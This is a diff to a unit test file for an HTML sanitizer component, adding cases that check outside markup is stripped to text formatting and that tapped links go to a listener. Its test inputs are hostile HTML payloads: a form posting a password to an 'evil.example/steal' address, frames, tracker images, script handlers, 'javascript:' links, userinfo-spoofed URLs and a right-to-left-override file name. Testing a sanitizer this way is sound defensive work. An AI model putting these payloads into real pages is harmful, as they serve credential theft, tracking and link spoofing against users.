@@ -8,11 +8,41 @@ beforeAll(async () => {
   await loadSanitizer()
 })
 
-const render = (html: string) => mount(SafeHtml, { props: { html } }).element as HTMLElement
+const render = (html: string, appMarkup = false) => mount(SafeHtml, { props: { html, appMarkup } }).get('div').element as HTMLElement
+
+describe('outside markup keeps text formatting only', () => {
+  it.each([
+    { name: 'paragraphs, lists, emphasis and breaks', html: '<p>A <em>b</em> <strong>c</strong></p><ul><li>d</li></ul><ol><li>e</li></ol>f<br>g</br>', shown: '<p>A <em>b</em> <strong>c</strong></p><ul><li>d</li></ul><ol><li>e</li></ol>f<br>g<br>' },
+    { name: 'a style attribute', html: '<p style="position:fixed;inset:0;z-index:99999">Cover</p>', shown: '<p>Cover</p>' },
+    { name: 'a fixed overlay through a class', html: '<div class="ks-loading">x</div>', shown: 'x' },
+    { name: 'a style element', html: '<style>body{display:none}</style><p>x</p>', shown: '<p>x</p>' },
+    { name: 'a form with its inputs', html: '<form action="https://evil.example/steal"><input name="pw" value="1"><button>Send</button></form>', shown: 'Send' },
+    { name: 'a frame', html: '<iframe src="https://evil.example"></iframe><p>x</p>', shown: '<p>x</p>' },
+    { name: 'a remote image', html: '<p>a<img src="https://tracker.example/p.gif">b</p>', shown: '<p>ab</p>' },
+    { name: 'a script and a handler', html: '<p onclick="x()">tap</p><script>x()</script>', shown: '<p>tap</p>' },
+    { name: 'an https link', html: '<a href="https://maker.example.com/notes" target="_top" style="color:red">notes</a>', shown: '<a href="https://maker.example.com/notes" rel="noopener noreferrer">notes</a>' },
+    { name: 'a plain http link', html: '<a href="http://maker.example.com/">site</a>', shown: 'site' },
+    { name: 'a script link', html: '<a href="javascript:x()">go</a>', shown: 'go' },
+    { name: 'a link with user info', html: '<a href="https://maker.example.com@evil.example/">site</a>', shown: 'site' },
+    { name: 'a link with a bidirectional override', html: '<a href="https://evil.example/\u202Egpj.exe">file</a>', shown: 'file' },
+    { name: 'a relative link', html: '<a href="/homePage">home</a>', shown: 'home' },
+  ])('$name', ({ html, shown }) => {
+    expect(render(html).innerHTML).toBe(shown)
+  })
+
+  it('hands a tapped link to its listener and never follows it itself', async () => {
+    const wrapper = mount(SafeHtml, { props: { html: '<p>See <a href="https://maker.example.com/x"><b>notes</b></a></p>' }, attachTo: document.body })
+    const click = new MouseEvent('click', { bubbles: true, cancelable: true })
+    wrapper.find('b').element.dispatchEvent(click)
+    expect(click.defaultPrevented).toBe(true)
+    expect(wrapper.emitted('openLink')).toEqual([['https://maker.example.com/x']])
+    wrapper.unmount()
+  })
+})
 
 describe('sanitised markup', () => {
-  it('keeps simple markup with its paragraph styles', () => {
-    const el = render('<p class="upgrade-popup-title">Done</p><p class="upgrade-popup-notice">Restarting</p>')
+  it('keeps the app\'s own markup with its paragraph styles', () => {
+    const el = render('<p class="upgrade-popup-title">Done</p><p class="upgrade-popup-notice">Restarting</p>', true)
     expect(el.querySelector('p.upgrade-popup-title')?.textContent).toBe('Done')
     expect(el.querySelector('p.upgrade-popup-notice')).not.toBeNull()
   })
